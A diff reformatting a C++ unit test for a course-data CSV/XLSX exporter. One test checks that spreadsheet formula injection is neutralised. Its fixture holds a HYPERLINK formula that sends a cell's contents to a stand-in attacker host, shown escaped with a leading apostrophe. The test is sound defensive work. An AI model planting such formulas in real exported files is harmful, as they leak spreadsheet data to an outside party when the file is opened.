@@ -57,13 +57,14 @@ TEST(ExportHarvest, CsvIsUtf8WithAHeaderAndGuardsFormulas) {
       "\xef\xbb\xbf"
       "course,coursecode,department,departmentcode,subject,subjectcode,division,divisioncode,divisionscode,"
       "classname,classsection,year,semester,instructor,students,school,time,location,callnumber\r\n";
-  EXPECT_EQ(ReadFile(dir / "out.csv"),
-            header +
-                "ENGL 1010,1010,Arts & Sciences,ARTS,English,ENGL,Lower Division,A1010,A,\"Ethics, \"\"Goods\"\"\","
-                "001,2004,fall,\"'=HYPERLINK(\"\"http://attacker.invalid/?\"\"&A1)\",12,,'-TBA,Zo\xc3\xab Hall,"
-                "10001\r\n"
-                "ENGL 1020,1020,Arts,ARTS,English,ENGL,Lower Division,A1020,A,Reading,002,2004,fall,"
-                "O\xe2\x80\x99Neil,,,MW 9:00,Room 1,10002\r\n");
+  EXPECT_EQ(
+      ReadFile(dir / "out.csv"),
+      header +
+          "ENGL 1010,1010,Arts & Sciences,ARTS,English,ENGL,Lower Division,A1010,A,\"Ethics, \"\"Goods\"\"\","
+          "001,2004,fall,\"'=HYPERLINK(\"\"http://attacker.invalid/?\"\"&A1)\",12,,'-TBA,Zo\xc3\xab Hall,"
+          "10001\r\n"
+          "ENGL 1020,1020,Arts,ARTS,English,ENGL,Lower Division,A1020,A,Reading,002,2004,fall,"
+          "O\xe2\x80\x99Neil,,,MW 9:00,Room 1,10002\r\n");
 
   options.FormulaGuard = false;
   EXPECT_EQ(ExportHarvest(RowsOf(kHarvest), options, dir / "raw.csv").GuardedCells, 0);
@@ -109,9 +110,11 @@ TEST(ExportHarvest, PublishesAWholeExportOrNothing) {
   };
   EXPECT_THROW(ExportHarvest(torn, options, dir / "link.xlsx"), harvest::HarvestFormatError);
   // A stop before the end.
-  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }), ExportStopped);
+  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }),
+               ExportStopped);
   options.Form = Format::Csv;
-  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }), ExportStopped);
+  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }),
+               ExportStopped);
   EXPECT_EQ(ReadFile(target), "the old export");
   EXPECT_EQ(Names(dir), (std::vector<std::string>{"link.xlsx", "out.xlsx"}));
 
